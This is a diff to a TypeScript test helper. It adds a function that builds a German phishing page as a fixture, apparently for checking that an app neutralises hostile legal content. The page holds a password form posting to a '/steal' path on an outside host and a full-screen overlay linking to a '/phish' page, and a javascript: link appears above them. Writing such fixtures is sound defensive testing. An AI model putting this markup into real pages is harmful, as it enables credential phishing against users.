@@ -29,3 +29,16 @@ export function probedLegalHtml(title: string): string {
     '<a href="javascript:window.__probe = \'link\'" data-probe-link>Weiter</a>',
   ].join('\n');
 }
+
+/** Legal HTML with a password form that posts to another site and a full-screen overlay with a link over the app. */
+export function phishingLegalHtml(title: string, elsewhere: string): string {
+  return [
+    `<h1>${title}</h1>`,
+    '<p>Bitte bestätigen Sie Ihr Konto.</p>',
+    `<form action="${elsewhere}/steal" method="post" data-probe-form>`,
+    '<label>Passwort <input type="password" name="password" autofocus></label>',
+    '<button type="submit">Bestätigen</button>',
+    '</form>',
+    `<div data-probe-overlay style="position:fixed;inset:0;z-index:2147483647;background:#fff"><a href="${elsewhere}/phish" target="_top">Weiter zur Anmeldung</a></div>`,
+  ].join('\n');
+}
